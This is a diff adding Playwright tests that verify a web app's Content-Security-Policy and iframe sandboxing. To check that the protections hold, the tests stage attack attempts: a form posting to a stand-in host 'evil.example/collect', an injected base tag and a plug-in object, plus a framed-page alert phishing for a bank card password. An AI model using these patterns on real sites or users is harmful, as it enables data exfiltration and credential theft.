@@ -101,3 +101,65 @@ test.describe('a page of the app\'s origin in the web view', () => {
     expect(await frame.getAttribute('sandbox')).not.toContain('allow-same-origin')
   })
 })
+
+test.describe('the content policy', () => {
+  const POLICY = "object-src 'none'; base-uri 'none'; form-action 'self'"
+
+  /** What the policy refuses in this document: a form posting elsewhere, a <base>, a plug-in object. */
+  const refusals = (doc: import('@playwright/test').Frame | Page) =>
+    doc.evaluate(async () => {
+      const seen: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective))
+      const form = document.createElement('form')
+      form.action = 'https://evil.example/collect'
+      form.method = 'post'
+      form.target = '_blank'
+      document.body.appendChild(form)
+      form.submit()
+      const base = document.createElement('base')
+      base.href = 'https://evil.example/'
+      document.head.appendChild(base)
+      const obj = document.createElement('object')
+      obj.data = 'https://evil.example/x.swf'
+      document.body.appendChild(obj)
+      for (let i = 0; i < 50 && seen.length < 3; i++) await new Promise((r) => setTimeout(r, 20))
+      return seen.sort()
+    })
+
+  test('the built app page and its local pages carry it, and it holds', async ({ page, context }) => {
+    const foreign: string[] = []
+    await context.route('https://evil.example/**', (r) => {
+      foreign.push(r.request().url())
+      return r.fulfill({ body: '' })
+    })
+    await openApp(page, '/setup/index')
+    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', POLICY)
+    expect(await refusals(page)).toEqual(['base-uri', 'form-action', 'object-src'])
+    for (const local of ['index.html', 'setface.html', 'surepay.html', 'question.html', 'questionDetails.html']) {
+      await page.goto('/hybrid/html/' + local)
+      await expect(page.locator('meta[http-equiv="Content-Security-Policy"]'), local).toHaveAttribute('content', POLICY)
+      expect(await refusals(page), local).toEqual(['base-uri', 'form-action', 'object-src'])
+    }
+    expect(foreign).toEqual([])
+  })
+
+  test('a page framed in an origin of its own shows no dialogs of its own over the app', async ({ page, standin }) => {
+    const dialogs: string[] = []
+    page.on('dialog', (d) => {
+      dialogs.push(d.message())
+      void d.dismiss()
+    })
+    await openApp(page, `/other/webview?url=${encodeURIComponent('/www/use_agreement.html')}`, { storage: await session(standin) })
+    const view = page.locator('section.page-frame[aria-hidden="false"] iframe.web-view-frame')
+    await expect(view).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-popups')
+    const framedPage = () => page.frames().find((f) => f.url().includes('/www/use_agreement.html'))
+    await expect.poll(() => framedPage()?.evaluate(() => document.readyState).catch(() => '')).toBe('complete')
+    await framedPage()!.evaluate(() => {
+      alert('请输入银行卡密码')
+      return confirm('确认?')
+    })
+    // the app's own dialogs still show
+    await page.evaluate(() => alert('app'))
+    await expect.poll(() => dialogs).toEqual(['app'])
+  })
+})
